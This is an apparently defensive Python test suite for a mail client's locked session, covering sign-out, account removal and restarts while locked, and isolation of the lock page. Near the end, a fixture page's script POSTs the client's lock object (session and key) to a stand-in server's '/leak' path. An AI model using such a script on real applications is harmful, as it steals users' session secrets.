"""The locked session holds: once the window was closed to the tray with lock_on_close, no path
leads back to a mail view without the account's password. Signing out of a lock page leads to
the next account's lock page or to the plain sign-in form; an add-account page gives way to the
lock; quitting, a log-out's SIGTERM and a new start keep the lock."""

import json
import os

from driver import SERVICE_ORIGIN, wait_until
from fixtures import HttpServer, MirelTestCase, account_session
from windowing import DragSource

# The sign-in card as the page shows it: its eyebrow, the address it holds and whether the
# address field is hidden; a locked card names the locked account.
SIGN_IN_CARD = ("const $ = (id) => document.getElementById(id);"
                " return [$('login-eyebrow').textContent, $('login-user').value,"
                " $('login-user-field').classList.contains('hidden')];")
PLAIN_CARD = ["Sign in", "", False]


def locked_card(name):
    return ["Locked", name, True]


class LockTestCase(MirelTestCase):
    # A tray that can bring the window back, so that closing hides it.
    tray_watcher = True

    def lock(self, app):
        app.window_action("close")
        wait_until(lambda: not app.window()["visible"], message="the window to hide")
        wait_until(lambda: app.view_labels() == ["auth"] and app.eval("auth", SIGN_IN_CARD)[0] == "Locked",
                   timeout=30, message="the lock page")
        return self.mail_mounts()

    def mail_mounts(self):
        return self.log_lines().count("mount_mail: start")

    def card(self, app):
        app.wait_for_view("auth", timeout=30)
        return app.eval("auth", SIGN_IN_CARD)

    def accounts(self, app):
        return [account["username"] for account in app.invoke("auth", "list_accounts")["ok"]]

    def wait_for_card(self, app, expected, message):
        wait_until(lambda: app.view_labels() == ["auth"] and app.eval("auth", SIGN_IN_CARD, timeout=5) == expected,
                   timeout=30, message=message)


class SignOutWhileLockedTests(LockTestCase):
    def test_signing_out_of_a_lock_page_shows_the_next_lock_page_then_the_plain_form(self):
        app = self.start_signed_in(["bob", "alice"])
        mounts = self.lock(app)
        self.assertEqual(self.card(app), locked_card("alice"))

        app.invoke_and_leave("auth", "sign_out")
        self.wait_for_card(app, locked_card("bob"), "bob's lock page")
        self.assertEqual(self.accounts(app), ["bob"])

        app.invoke_and_leave("auth", "sign_out")
        self.wait_for_card(app, PLAIN_CARD, "the plain sign-in form")
        self.assertEqual(self.accounts(app), [])
        # Nothing left to go back to, and no mail view was shown on the way.
        self.assertEqual(app.invoke("auth", "cancel_add_account"), {"ok": False})
        self.assertEqual(app.view_labels(), ["auth"])
        self.assertEqual(self.mail_mounts(), mounts)

    def test_switching_accounts_from_a_lock_page_shows_that_accounts_lock_page(self):
        app = self.start_signed_in(["bob", "alice"])
        mounts = self.lock(app)
        app.call("fewest_views", reset=True)
        app.invoke_and_leave("auth", "switch_account", {"username": "bob"})
        self.wait_for_card(app, locked_card("bob"), "bob's lock page")
        self.assertEqual(self.mail_mounts(), mounts)
        # Bob's lock page was in the window before alice's closed: no frame showed it empty.
        self.assertEqual(app.call("fewest_views"), 1)
        # The password (the page's unlock) opens the account again.
        app.invoke_and_leave("auth", "auth_success", account_session("bob"))
        app.wait_for_view("mail", timeout=30)
        self.assertIn("bob", app.eval("mail", "return localStorage.getItem('mirel_user')"))


class RemoveWhileLockedTests(LockTestCase):
    def test_removing_the_locked_account_shows_the_next_lock_page_which_unlocks_that_account(self):
        app = self.start_signed_in(["bob", "alice"])
        mounts = self.lock(app)
        app.call("fewest_views", reset=True)
        app.invoke_and_leave("auth", "remove_account", {"username": "alice"})
        self.wait_for_card(app, locked_card("bob"), "bob's lock page")
        self.assertEqual(app.call("fewest_views"), 1)
        self.assertEqual(self.mail_mounts(), mounts)
        app.invoke_and_leave("auth", "auth_success", account_session("bob"))
        app.wait_for_view("mail", timeout=30)
        self.assertIn("bob", app.eval("mail", "return localStorage.getItem('mirel_user')"))
        # The removed account stays removed.
        self.assertEqual([account["username"] for account in app.invoke("mail", "list_accounts")["ok"]], ["bob"])

    def test_removing_another_account_keeps_the_lock_page_and_removing_the_last_shows_the_plain_form(self):
        app = self.start_signed_in(["bob", "alice"])
        mounts = self.lock(app)
        app.eval("auth", "window.__untouched = true; return null")
        self.assertEqual(app.invoke("auth", "remove_account", {"username": "bob"}),
                         {"ok": [{"username": "alice", "active": True}]})
        # A later call is answered after any view change that the first one asked for.
        self.assertEqual(app.invoke("auth", "capture_supported"), {"ok": False})
        self.assertTrue(app.eval("auth", "return window.__untouched === true"))

        app.invoke_and_leave("auth", "remove_account", {"username": "alice"})
        self.wait_for_card(app, PLAIN_CARD, "the plain sign-in form")
        self.assertEqual(self.accounts(app), [])
        self.assertFalse(os.path.exists(self.data_path("locked.flag")))
        self.assertEqual(self.mail_mounts(), mounts)


class AddAccountWhileLockedTests(LockTestCase):
    def test_the_lock_replaces_an_add_account_page_and_back_does_not_open_the_mail(self):
        app = self.start_signed_in(["alice"])
        app.invoke_and_leave("mail", "add_account")
        app.wait_for_view("auth", timeout=30)
        self.assertEqual(app.invoke("auth", "has_saved_accounts"), {"ok": True})
        app.eval("auth", "window.__addAccountPage = true; return null")
        mounts = self.lock(app)
        self.assertEqual(self.card(app), locked_card("alice"))
        self.assertFalse(app.eval("auth", "return window.__addAccountPage === true"))
        self.assertEqual(app.invoke("auth", "has_saved_accounts"), {"ok": False}, "the add-account mode ended")

        app.invoke_and_leave("auth", "cancel_add_account")
        app.invoke_and_leave("auth", "add_account")
        app.invoke_and_leave("auth", "cancel_add_account")
        # A later call is answered after the views changed that the calls above asked for.
        self.assertEqual(app.invoke("auth", "capture_supported"), {"ok": False})
        self.assertEqual(app.view_labels(), ["auth"])
        self.assertEqual(self.card(app), locked_card("alice"))
        self.assertEqual(self.mail_mounts(), mounts)


class RestartWhileLockedTests(LockTestCase):
    def test_quitting_or_a_sigterm_and_a_new_start_keep_the_lock_until_the_password_unlocks(self):
        app = self.start_signed_in(["alice"])
        self.lock(app)
        for how in ("quit", "SIGTERM"):
            with self.subTest(how=how):
                if how == "quit":
                    # What the tray's "Quit mirel" does.
                    try:
                        app.call("quit")
                    except ConnectionError:
                        pass  # the program may end before it answers
                    self.assertEqual(app.wait_exit(), 0)
                else:
                    app.stop()
                app = self.start_app()
                self.assertEqual(self.card(app), locked_card("alice"))
                self.assertNotIn("mount_mail: start", self.log_lines())

        # The password unlocks, and the start after that resumes the mail view.
        app.invoke_and_leave("auth", "auth_success", account_session("alice"))
        app.wait_for_view("mail", timeout=30)
        app.stop()
        app = self.start_app()
        app.wait_for_view("mail", timeout=30)

    def test_a_start_while_locked_after_the_account_was_removed_shows_the_plain_form(self):
        app = self.start_signed_in(["alice"])
        self.lock(app)
        app.invoke_and_leave("auth", "remove_account", {"username": "alice"})
        self.wait_for_card(app, PLAIN_CARD, "the plain sign-in form")
        app.stop()
        # The marker of a run that ended locked after its last account had gone by other means.
        with open(self.data_path("locked.flag"), "w"):
            pass
        app = self.start_app()
        self.assertEqual(self.card(app), PLAIN_CARD)

    def test_a_lock_marker_that_cannot_be_read_still_locks(self):
        app = self.start_signed_in(["alice"])
        self.lock(app)
        app.stop()
        marker = self.data_path("locked.flag")
        self.assertTrue(os.path.exists(marker))
        # Nothing can read a folder or a link to nowhere as a file, not even the superuser.
        for unreadable in ("folder", "dangling link"):
            with self.subTest(marker=unreadable):
                if os.path.lexists(marker) and not os.path.isdir(marker):
                    os.remove(marker)
                if unreadable == "folder":
                    os.mkdir(marker)
                else:
                    os.rmdir(marker)
                    os.symlink(os.path.join(self.root, "nowhere"), marker)
                with self.assertRaises(OSError):
                    open(marker, "rb").close()
                app = self.start_app()
                self.assertEqual(self.card(app), locked_card("alice"))
                app.stop()


class TraySignOutWhileLockedTests(LockTestCase):
    tray_watcher = True

    def test_the_trays_sign_out_follows_the_same_rule(self):
        app = self.start_signed_in(["bob", "alice"])
        mounts = self.lock(app)
        menu = self.session.tray_watcher.wait_for_item().menu()
        menu.click(menu.find("Sign out"))
        self.wait_for_card(app, locked_card("bob"), "bob's lock page")
        menu.click(menu.find("Sign out"))
        self.wait_for_card(app, PLAIN_CARD, "the plain sign-in form")
        self.assertFalse(app.window()["visible"])
        self.assertEqual(self.mail_mounts(), mounts)
        self.assertEqual(self.accounts(app), [])


# A page of another site that sends whatever lock object it finds to its own server.
LEAKING_PAGE = """<!doctype html><title>elsewhere</title><script>
fetch('/leak', {method: 'POST', body: JSON.stringify(window.__MIREL_LOCK__ || null)});
</script>"""
LOCK_PAGE = "mirel://app/index.html"


class LockPageIsolationTests(LockTestCase):
    """Nothing but the program's own page loads in the locked sign-in view, and the lock object
    (the session and the unwrapped key) reaches no other page."""

    def setUp(self):
        super().setUp()
        self.app = self.start_signed_in(["alice"])
        self.lock(self.app)
        self.app.window_action("present")
        wait_until(lambda: self.app.window()["visible"], message="the window to come back")
        # Another host, which the mail view would open in the default browser.
        self.elsewhere = HttpServer(LEAKING_PAGE.encode(), content_type="text/html", host="127.0.0.2")
        self.addCleanup(self.elsewhere.stop)
        self.other_page = "http://127.0.0.2:%d/page" % self.elsewhere.port

    def assert_lock_page_stays(self):
        self.assertEqual(self.app.views(), [{"label": "auth", "address": LOCK_PAGE}])
        self.assertEqual(self.card(self.app), locked_card("alice"))
        self.assertEqual(self.app.eval("auth", "return window.__MIREL_LOCK__.username"), "alice")
        self.assertEqual(self.elsewhere.requests, [])

    def test_dropped_links_neither_load_nor_reach_the_lock_object(self):
        window = self.app.window()
        target = (window["x"] + window["width"] / 2, window["y"] + window["height"] / 2)
        pointer = self.open_pointer()
        # The service's own mail page, dropped on the lock page, would open the locked session.
        DragSource(self.session, SERVICE_ORIGIN + "/inbox.html").drop_on(pointer, *target)
        # A page of another site opens in the default browser, as a link in the mail would; by
        # then the first drop has been decided too.
        DragSource(self.session, self.other_page).drop_on(pointer, *target)
        wait_until(lambda: self.opened() == [self.other_page], message="the dropped page to open outside")
        self.assert_lock_page_stays()

    def test_the_pages_scripts_cannot_leave_the_lock_page(self):
        for address in (SERVICE_ORIGIN + "/inbox.html", "data:text/html,<p>made here", self.other_page):
            self.app.eval("auth", "setTimeout(() => { location.href = %s; }, 0); return null" % json.dumps(address))
        # The test's script counts as the user's doing, so the other site's page opens outside
        # (last of the addresses in their order): by then every navigation has been decided.
        wait_until(lambda: self.opened() == [self.other_page], message="the other site to open outside")
        self.assert_lock_page_stays()
        # An empty page is allowed; it shares the page's own origin.
        self.app.eval("auth", "setTimeout(() => { location.href = 'about:blank'; }, 0); return null")
        self.app.wait_for_address("auth", lambda address: address == "about:blank", "the empty page")


if __name__ == "__main__":
    import unittest
    unittest.main()
